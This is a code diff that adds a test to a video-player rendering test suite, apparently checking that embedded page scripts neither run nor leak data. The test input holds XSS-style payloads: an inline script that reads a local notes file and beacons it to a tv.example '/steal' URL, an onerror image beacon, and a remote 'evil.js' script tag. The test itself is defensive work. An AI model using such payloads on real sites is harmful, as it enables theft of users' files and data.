@@ -938,6 +938,31 @@ class PlayerScriptTest(DesktopAndSiteTest):
         self.check_shown(result["shown"], shown)
         self.check_played(result["probes"][0])
 
+    def test_line_scripts_neither_run_nor_send(self):
+        # The line reads the user's file beside the page and sends it away:
+        # from an inline script, an event attribute and a script of the web.
+        # Its script-built player beside them plays; nothing else is asked
+        # for, then or once the broken picture has failed.
+        secret = "my notes: the door code is 4711"
+        line = ("<script>var x=new XMLHttpRequest();x.open('GET','notes.txt',false);x.send();"
+                "new Image().src='http://tv.example/steal?'+encodeURIComponent(x.responseText)</script>"
+                "<img src=x onerror=\"new Image().src='http://tv.example/steal2'\">"
+                '<script src="http://tv.example/evil.js"></script>'
+                '<div id="p"></div><script>swfobject.embedSWF("http://tv.example/jw/player.swf", "p", "590", "330",'
+                ' "9", false, {file: "http://tv.example/video/demo.webm"})</script>')
+        shown = ["img", "script", video(DEMO), "script"]
+        pictures_done = "[...document.images].every((image) => image.complete)"
+        steps = [shown_step(shown, [DEMO]), wait_step(PLAYED, "the video to play", PLAY_TIMEOUT),
+                 wait_step(pictures_done, "the broken picture to fail"), ["probe", PLAY_PROBE]]
+        page = self.page(line.encode(), fragment(channel(3)), steps, beside={"notes.txt": secret.encode()})
+        result = self.render([page])[0]
+        self.check_shown(result["shown"], shown)
+        self.check_played(result["probes"][0])
+        asked = [e["url"] for e in self.site.log()]
+        for path in ("/steal", "/steal2", "/evil.js"):
+            self.assertEqual([u for u in asked if urllib.parse.urlsplit(u).path == path], [], asked)
+        self.assertEqual(set(asked), {DEMO})
+
     def check_played(self, played, src="http://tv.example/video/demo.webm"):
         self.assertIsNotNone(played)
         self.assertEqual(played["src"], src)
